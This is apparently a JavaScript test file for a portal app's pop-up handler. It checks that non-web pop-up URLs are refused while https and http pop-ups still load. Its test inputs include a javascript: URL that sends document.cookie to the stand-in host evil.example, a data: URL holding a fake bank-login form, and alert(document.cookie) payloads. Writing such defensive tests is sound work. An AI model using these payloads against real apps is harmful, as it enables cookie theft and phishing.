// Pop-ups are loaded into the portal's own web view, so a pop-up URL that is not a web address
// would run in (javascript:) or replace (data:, blob:, file:) the portal's page with its storage.
import { handleNewWindow } from './linkRouting';
import { hostilePage, phoneController } from './testing/hostilePage';

const GATEWAY_LINE = '🟢 Razorpay popup - Loading in WebView';

describe('pop-ups that are not web pages are not loaded', () => {
  it.each([
    // Step 3: gateway words or the gateway domain anywhere in the text.
    ['javascript:fetch("https://evil.example/?c="+document.cookie)//payment', 3],
    ['JavaScript:alert(document.domain)//checkout', 3],
    ['javascript:void(location="https://evil.example/")//bank', 3],
    ['javascript://razorpay.com/%0aalert(1)', 3],
    ['data:text/html,<form action=https://evil.example>bank login</form>', 3],
    ['blob:https://karvelo.com/1b2c#payment', 3],
    ['file:///sdcard/Download/checkout.html', 3],
    ['about:blank?bank', 3],
    // Step 4: the portal host, as a host.
    ['javascript://karvelo.com/%0aalert(document.cookie)', 4],
    ['Javascript://www.karvelo.com/%0aalert(1)', 4],
  ])('%s: step %i logs as before, loads nothing and answers not handled', async (url, step) => {
    const page = hostilePage();
    const { controller, injected } = phoneController();
    await expect(handleNewWindow(page.ctx, controller, { url })).resolves.toBe(false);
    expect(injected).toEqual([]);
    expect(page.lines).toEqual([
      `🪟 New Window Request: ${url}`,
      ...(step === 3 ? [GATEWAY_LINE] : []),
    ]);
    // Step 3 still marks a payment as running, as it does before it looks at the request.
    expect(page.store.state.isPaymentInProgress).toBe(step === 3);
  });

  it.each([
    ['https://api.razorpay.com/v1/checkout', true],
    ['HTTPS://karvelo.com/share', false],
    ['http://netbank.example/login', true],
  ])('a web pop-up %s is still loaded in place', async (url, flag) => {
    const page = hostilePage();
    const { controller, injected } = phoneController();
    await expect(handleNewWindow(page.ctx, controller, { url })).resolves.toBe(true);
    expect(injected).toEqual([`window.location.href = ${JSON.stringify(url)}; true;`]);
    expect(page.store.state.isPaymentInProgress).toBe(flag);
  });
});
